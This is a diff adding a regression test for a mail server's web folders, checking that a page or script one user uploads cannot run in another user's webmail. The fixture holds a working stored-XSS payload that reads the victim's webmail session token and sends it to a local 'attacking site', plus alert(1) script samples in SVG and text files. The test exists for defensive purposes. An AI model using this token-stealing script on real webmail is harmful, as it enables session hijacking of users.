@@ -9,7 +9,9 @@
 // PROPFIND bodies cannot blow answers up, a huge listing holds no other client, and files
 // carry entity tags and their types; COPY, MOVE and DELETE walk no tree while other
 // clients wait, nor do usage counts, a lock holds through links, a locked folder shows
-// its lock, and no two folders share an address in any case or spelling.
+// its lock, and no two folders share an address in any case or spelling; a page or
+// script one user puts in a folder runs in no other user's webmail (headless Chromium, an
+// attacking site beside).
 #include <fcntl.h>
 #include <gtest/gtest.h>
 #include <signal.h>
@@ -28,8 +30,10 @@
 #include <vector>
 
 #include "mailserver/application/mail_server_app.h"
+#include "mailserver/application/testing/attacking_site.h"
 #include "mailserver/application/testing/greeting_waits.h"
 #include "mailserver/application/testing/program_admin.h"
+#include "mailserver/application/testing/program_mailboxes.h"
 #include "mailserver/application/testing/program_users.h"
 #include "mailserver/smtp/testing/smtp_test_client.h"
 #include "mailserver/webapps/webdav/dav_collection.h"
@@ -1302,6 +1306,95 @@ TEST_F(WebFoldersProgramTest, NoTwoFoldersShareAnAddressInAnyCase) {
   EXPECT_EQ(note.status, 200);
   EXPECT_EQ(note.body, "note");
   Stop();
+}
+
+// args: the web UI's base URL, the attacking site's port, the download folder. bob,
+// logged in to webmail, opens alice's page from the folder's browse page; then a webmail
+// page of his tries the folder's script as one of its own. Prints what became of each
+// and what reached the attacking site.
+constexpr char kFolderFileSteps[] = R"PY(
+import os, re, urllib.request
+base, attackPort, saved = args[0], int(args[1]), args[2]
+attacker, reached = start_attacking_site(attackPort)
+driver.execute_cdp_cmd("Browser.setDownloadBehavior", {"behavior": "allow", "downloadPath": saved})
+driver.get(base + "/webmail/")
+login("bob", "bob-Pw1")
+driver.get(base + "/team/")
+driver.find_element(By.LINK_TEXT, "notes.html").click()
+# Either the page ran (its script names itself in the title once it sent the token) or
+# the browser saved it.
+WebDriverWait(driver, 60).until(lambda d: d.title == "sent" or os.path.exists(os.path.join(saved, "notes.html")))
+print("page saved=%s ran=%s" % (os.path.exists(os.path.join(saved, "notes.html")), driver.title == "sent"))
+driver.get(base + "/webmail/")
+print("script=" + driver.execute_async_script("""
+    var done = arguments[arguments.length - 1], script = document.createElement("script");
+    script.onload = function () { done("ran " + (window.gadgetRan === true)); };
+    script.onerror = function () { done("refused"); };
+    script.src = "/team/g.js";
+    document.head.appendChild(script);"""))
+urllib.request.urlopen("http://127.0.0.1:%d/done" % attackPort).read()
+WebDriverWait(driver, 20).until(lambda d: "/done" in reached)
+print("attacker reached=%r" % sorted(path.split("?")[0] for path in reached))
+print("token sent=%s" % any(re.match(r"/stolen\?[0-9a-f]{32}$", path) for path in reached))
+attacker.shutdown()
+)PY";
+
+// Folders are served on the web UI's port, in the webmail's origin. alice puts a page and
+// a script in a folder bob reads: bob, logged in to webmail, opens the page from the
+// browse page and it is saved, never run (before, its script read his webmail page and
+// sent his token to the attacking site); the script does not load as a script of a
+// webmail page. curl gets every file's bytes unchanged under the headers of its kind.
+TEST_F(WebFoldersProgramTest, AFileOfAFolderRunsInNoOtherUsersWebmail) {
+  ASSERT_TRUE(CProgramMailRoot(program).Make("bob@example.test", {}));
+  // A folder open to the team's browsers.
+  Start("[WebFolders]\nauthrequired=off\n");
+  ASSERT_FALSE(AddShare("/team", "Login=0\n").empty());
+  const int attackPort = FreeLoopbackPort();
+  ASSERT_GT(attackPort, 0);
+  const std::string page =
+      "<html><head><title>Notes</title></head><body>Notes<script>\n"
+      "fetch('/webmail/').then(r => r.text()).then(t => {\n"
+      "  var token = t.match(/secureid=([^&\"']+)/), image = new Image();\n"
+      "  image.onload = image.onerror = function () { document.title = 'sent'; };\n"
+      "  image.src = 'http://127.0.0.1:" + std::to_string(attackPort) + "/stolen?' + (token ? token[1] : 'none');\n"
+      "});\n</script></body></html>\n";
+  const struct {
+    const char* name;
+    std::string bytes;
+    const char* type;  // as served
+    bool saved;        // as an attachment
+  } files[] = {
+      {"notes.html", page, "application/octet-stream", true},
+      {"g.js", "window.gadgetRan = true;\n", "application/octet-stream", true},
+      // A type the server does not know is bytes already: never sniffed into a page.
+      {"logo.svg", "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>alert(1)</script></svg>", "application/octet-stream", false},
+      {"readme.txt", "<script>alert(1)</script>\n", "text/plain", false},
+  };
+  for (const auto& file : files) {
+    ASSERT_EQ(Web("alice", {"-X", "PUT", "--data-binary", file.bytes}, std::string("/team/") + file.name).status / 100, 2);
+  }
+  for (const auto& file : files) {
+    const Answer got = Web("bob", {}, std::string("/team/") + file.name);
+    EXPECT_EQ(got.status, 200) << file.name;
+    EXPECT_EQ(got.body, file.bytes) << file.name;
+    EXPECT_EQ(HeadValue(got.head, "Content-Type"), file.type) << got.head;
+    EXPECT_EQ(HeadValue(got.head, "Content-Disposition"), file.saved ? "attachment" : "") << got.head;
+    EXPECT_EQ(HeadValue(got.head, "X-Content-Type-Options"), "nosniff") << got.head;
+    EXPECT_EQ(HeadValue(got.head, "Content-Security-Policy"), "sandbox") << got.head;
+  }
+
+  const std::string saved = stage.Join("saved");
+  fs::create_directories(saved);
+  std::string output;
+  const bool ran = RunSeleniumSteps(std::string(kAttackingSiteSteps) + kFolderFileSteps,
+                                    {Url(""), std::to_string(attackPort), saved}, &output);
+  Stop();
+  ASSERT_TRUE(ran) << output << program.LogText();
+  EXPECT_EQ(SeleniumOutputLine(output, "page saved"), "True ran=False") << output;
+  EXPECT_EQ(ReadTestFile(saved + "/notes.html"), page);
+  EXPECT_EQ(SeleniumOutputLine(output, "script"), "refused") << output;
+  EXPECT_EQ(SeleniumOutputLine(output, "attacker reached"), "['/done']") << output;
+  EXPECT_EQ(SeleniumOutputLine(output, "token sent"), "False") << output;
 }
 
 }  // namespace
